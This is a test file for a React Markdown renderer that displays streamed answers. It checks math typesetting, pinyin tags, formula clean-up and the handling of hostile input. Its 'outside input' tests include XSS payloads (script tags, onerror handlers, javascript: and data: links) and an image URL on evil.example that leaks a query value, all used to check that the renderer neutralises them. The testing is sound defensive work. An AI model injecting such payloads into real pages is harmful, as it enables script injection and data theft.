// @vitest-environment jsdom
import { act, cleanup, render } from '@testing-library/react';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { installPlatform } from '../../platform/ports/platform';
import { createMemoryPlatform, type MemoryPlatform } from '../../platform/memory/memory_platform';
import { cleanFormula } from './clean_formula';
import { isMathEnabled } from './math_enabled';
import { TypewriterMarkdown, typewriterRepaintMs } from './typewriter_markdown';
import { findPinyinTags } from './pinyin_inline_syntax';
import { markdownBlocks } from './markdown_blocks';
import { setVendorImageOrigins } from './trusted_image_hosts';
import fc from 'fast-check';

let p: MemoryPlatform;
beforeEach(() => {
  p = createMemoryPlatform();
  installPlatform(p);
});
afterEach(cleanup);

function show(text: string): HTMLElement {
  return render(<TypewriterMarkdown text={text} style={{ fontSize: 16 }} />).container;
}

describe('math enabling', () => {
  it.each([
    ['', true],
    ['It costs $5 today', false],
    ['Both $a$ and $b^2$ hold', true],
    ['An escaped \\$ beside a lone $', false],
    ['A streaming $x^', false],
    ['ends with escaped \\$', true],
  ])('%j -> %s', (text, enabled) => {
    expect(isMathEnabled(text)).toBe(enabled);
  });

  it('shows a lone dollar sign as typed and typesets paired ones', () => {
    const price = show('It costs $5 today');
    expect(price.querySelector('.katex')).toBeNull();
    expect(price.textContent).toContain('$5');
    const two = show('Both $a$ and $b^2$ hold');
    expect(two.querySelectorAll('.katex')).toHaveLength(2);
  });

  it('decides per block: a lone dollar sign, or a formula still streaming in, leaves the other blocks typeset', () => {
    const c = show('Both $a$ and $b^2$ hold\n\nIt costs $5 today\n\nThen $x^');
    expect(c.querySelectorAll('.katex')).toHaveLength(2);
    expect(c.textContent).toContain('$5 today');
    expect(c.textContent).toContain('$x^');
  });
});

describe('bracket delimiters', () => {
  it.each([
    ['Area \\(\\pi r^2\\) here', 1, 0],
    ['Sum:\n\n\\[\n\\sum_{i=1}^n i\n\\]\n', 1, 1],
  ])('typesets %j', (text, formulas, display) => {
    const c = show(text);
    expect(c.querySelectorAll('.katex')).toHaveLength(formulas);
    expect(c.querySelectorAll('.katex-display')).toHaveLength(display);
  });

  it('leaves them alone inside code', () => {
    const c = show('Use `\\(x\\)` or\n\n```\n\\[y\\]\n```\n');
    expect(c.querySelector('.katex')).toBeNull();
    expect(c.textContent).toContain('\\(x\\)');
    expect(c.textContent).toContain('\\[y\\]');
  });
});

describe('pinyin', () => {
  it('renders a tag as ruby text with the pinyin above the characters', () => {
    const c = show('读作 [PY:nǐ hǎo|你好] 吧');
    const ruby = c.querySelector('ruby');
    expect(ruby?.firstChild?.textContent).toBe('你好');
    expect(ruby?.querySelector('rt')?.textContent).toBe('nǐ hǎo');
    expect(c.textContent).not.toContain('[PY:');
  });

  it('leaves a tag with an empty pinyin part literal', () => {
    const c = show('[PY:|你]');
    expect(c.querySelector('ruby')).toBeNull();
    expect(c.textContent).toBe('[PY:|你]');
  });
});

describe('formula clean-up', () => {
  it.each([
    ['$$x^2$$', 'x^2'],
    ['x = 1$（单位：米）', 'x = 1'],
    ['E=mc^2）：', 'E=mc^2'],
    ['a<br>b<br/>c', 'a\nb\nc'],
    ['x+1\n这是说明\ny', 'x+1\ny'],
    ['只有中文', '只有中文'],
    ['$\n$$\n$', undefined],
    ['  $ $ ', undefined],
  ])('%j cleans to %j', (raw, cleaned) => {
    expect(cleanFormula(raw)).toBe(cleaned);
  });

  it('typesets a doubled-dollar formula in display style after cleaning', () => {
    const c = show('面积是 $$x^2$$');
    expect(c.querySelector('.katex-display')).not.toBeNull();
    expect(c.querySelector('annotation')?.textContent).toBe('x^2');
  });

  it('logs a formula that the clean-up changed', () => {
    show('能量 $E=mc^2）：$ 守恒');
    expect(p.printed).toContain('[Math] cleaned: "E=mc^2）：" → "E=mc^2"');
  });

  it('shows a formula that fails to parse as its text without dollar signs, and logs why', () => {
    const c = show('结果 $\\frac{1}{2$ 完');
    expect(c.querySelector('.katex')).toBeNull();
    expect(c.textContent).toContain('\\frac{1}{2');
    expect(c.textContent).not.toContain('$');
    expect(p.printed.some((l) => l.startsWith('[Math] PARSE ERROR: formula="\\frac{1}{2" raw="\\frac{1}{2" error="'))).toBe(true);
  });

  it('shows nothing for a formula that cleans to nothing', () => {
    const c = show('前\n\n$$\n$\n$\n$$\n\n后');
    expect(c.querySelector('.katex')).toBeNull();
    expect(p.printed.some((l) => l.startsWith('[Math] empty after cleanup, raw='))).toBe(true);
  });
});

describe('outside input', () => {
  it.each([
    ['a script tag', '<script>window.hit = 1</script>'],
    ['an image with an error handler', '<img src=x onerror="window.hit = 1">'],
    ['a raw HTML block', '<div onclick="window.hit = 1">\n\n<iframe src="https://evil.example"></iframe>\n\n</div>'],
    ['a javascript: link', '[tap](javascript:window.hit=1)'],
    ['a mixed-case javascript: link', '[tap](JaVaScRiPt:window.hit=1)'],
    ['a javascript: autolink', '<javascript:window.hit=1>'],
    ['a data: link', '[tap](data:text/html,<script>window.hit=1</script>)'],
    ['a javascript: image', '![pic](javascript:window.hit=1)'],
    ['a reference-style javascript: link', '[tap][x]\n\n[x]: javascript:window.hit=1'],
    ['a formula with \\href', '$\\href{javascript:window.hit=1}{x}$'],
  ])('renders %s without active content', (_name, text) => {
    const c = show(text);
    expect(c.querySelectorAll('script, iframe, object, embed, style:not([data-precedence])')).toHaveLength(0);
    for (const el of c.querySelectorAll('*')) {
      for (const attr of el.getAttributeNames()) expect(attr.startsWith('on')).toBe(false);
    }
    for (const a of c.querySelectorAll('a')) expect(a.getAttribute('href') ?? '').toMatch(/^https?:/);
    for (const img of c.querySelectorAll('img')) expect(img.getAttribute('src') ?? '').toMatch(/^https?:/);
  });

  // The Markdown library passes these on by itself: only the answer's own filter stops them.
  it.each([
    ['a mailto: link', '[mail](mailto:a@example.com)'],
    ['a mailto: autolink', '<mailto:a@example.com>'],
    ['an xmpp: link', '[chat](xmpp:a@example.com)'],
    ['a relative link', '[settings](/settings/keys)'],
    ['a protocol-relative link', '[site](//evil.example/a)'],
    ['a relative image', '![pic](/p.png)'],
  ])('shows %s as plain text, neither a link nor an image', (_name, text) => {
    const c = show(text);
    expect(c.querySelectorAll('a, img, [data-testid="image-placeholder"]')).toHaveLength(0);
    expect(c.textContent).not.toBe('');
  });

  it('keeps http(s) links and images of the app server, opening links outside the app', () => {
    const c = show('[site](https://example.com/a) ![pic](http://127.0.0.1:0/p.png)');
    const a = c.querySelector('a');
    expect(a?.getAttribute('href')).toBe('https://example.com/a');
    expect(a?.getAttribute('rel')).toBe('noopener noreferrer');
    expect(c.querySelector('img')?.getAttribute('src')).toBe('http://127.0.0.1:0/p.png');
  });

  it.each([
    ['the vendor\'s own host and port', 'http://vendor.test:9000/a.png', true],
    ['another port of that host', 'http://vendor.test:9001/a.png', false],
    ['a host whose name ends like it', 'http://evilvendor.test:9000/a.png', false],
  ])('loads an image from %s at once: %s', (_name, src, loads) => {
    setVendorImageOrigins(['http://vendor.test:9000']);
    try {
      const c = show(`![pic](${src})`);
      expect([c.querySelectorAll('img').length, c.querySelectorAll('[data-testid="image-placeholder"]').length]).toEqual(loads ? [1, 0] : [0, 1]);
    } finally {
      setVendorImageOrigins([]);
    }
  });

  it('shows an image of another host as a placeholder naming the host, loaded only on tap', () => {
    const c = show('![secret](https://evil.example/p.png?q=leak)');
    expect(c.querySelector('img')).toBeNull();
    const placeholder = c.querySelector<HTMLButtonElement>('[data-testid="image-placeholder"]')!;
    expect(placeholder.textContent).toContain('evil.example');
    act(() => placeholder.click());
    expect(c.querySelector('img')?.getAttribute('src')).toBe('https://evil.example/p.png?q=leak');
  });

  it('scrolls a wide table inside its own box', () => {
    const row = (cell: string) => `|${Array.from({ length: 40 }, () => cell).join('|')}|`;
    const c = show([row('h'), row('-'), row('v')].join('\n'));
    const table = c.querySelector('table')!;
    expect(table.parentElement?.style.overflowX).toBe('auto');
    expect(table.querySelectorAll('th')).toHaveLength(40);
  });

  it('shows raw HTML as text', () => {
    expect(show('<b>bold</b>').textContent).toContain('<b>bold</b>');
  });
});

describe('hostile answers', () => {
  it('finds pinyin tags exactly where the tag pattern does, in one pass', () => {
    const reference = (text: string) => [...text.matchAll(/\[PY:([^|]+)\|([^\]]+)\]/g)].map((m) => [m.index, m[1], m[2]]);
    fc.assert(
      fc.property(fc.array(fc.constantFrom('[PY:', '|', ']', 'a', '[', 'P'), { maxLength: 30 }), (parts) => {
        const text = parts.join('');
        expect(findPinyinTags(text).map((t) => [t.at, t.pinyin, t.characters])).toEqual(reference(text));
      }),
    );
    expect(findPinyinTags('[PY:'.repeat(20000) + '|]')).toEqual([]);
  });

  it.each([
    ['nested braces', `$${'{'.repeat(200)}x${'}'.repeat(200)}$`, true],
    // Over the block's formula budget: never handed to the typesetter at all.
    ['an over-long formula', `$${'x+'.repeat(3000)}x$`, false],
  ])('shows %s as text instead of typesetting it', (_name, text, logged) => {
    const c = show(text);
    expect(c.querySelector('.katex')).toBeNull();
    expect(c.textContent).toContain('x');
    expect(p.printed.some((l) => l.startsWith('[Math] formula too large to typeset'))).toBe(logged);
  });

  it('caps the size of a rule', () => {
    const c = show('$\\rule{1em}{100000em}$');
    const rule = c.querySelector<HTMLElement>('.rule');
    expect(rule).not.toBeNull();
    expect(parseFloat(rule!.style.borderTopWidth || rule!.style.height || '0')).toBeLessThanOrEqual(10);
  });

  it('repaints a streaming answer at most once per interval, always ending on the latest text', async () => {
    const view = render(<TypewriterMarkdown text="one" />);
    view.rerender(<TypewriterMarkdown text="one two" />);
    view.rerender(<TypewriterMarkdown text="one two three" />);
    expect(view.container.textContent).toBe('one');
    await act(() => p.clock.advance(typewriterRepaintMs));
    expect(view.container.textContent).toBe('one two three');
  });
});

describe('markdown blocks', () => {
  it.each([
    ['a\n\nb\n', ['a\n\n', 'b\n']],
    ['```\ncode\n\nmore\n```\n\nafter', ['```\ncode\n\nmore\n```\n\n', 'after']],
    ['~~~~\n```\n\n~~~~\nx', ['~~~~\n```\n\n~~~~\nx']],
    ['', ['']],
    ['one\ntwo\n\n\n', ['one\ntwo\n\n\n']],
  ])('%j splits into %j', (text, blocks) => {
    expect(markdownBlocks(text)).toEqual(blocks);
    expect(markdownBlocks(text).join('')).toBe(text);
  });
});

describe('lazy boundary', () => {
  it('shows the plain text until the renderer has loaded, then the rendered answer', async () => {
    const { LazyTypewriterMarkdown } = await import('./lazy_typewriter_markdown');
    const view = render(<LazyTypewriterMarkdown text="**bold**" />);
    expect(view.container.textContent).toBe('**bold**');
    await view.findByText('bold', { selector: 'strong' });
  });
});
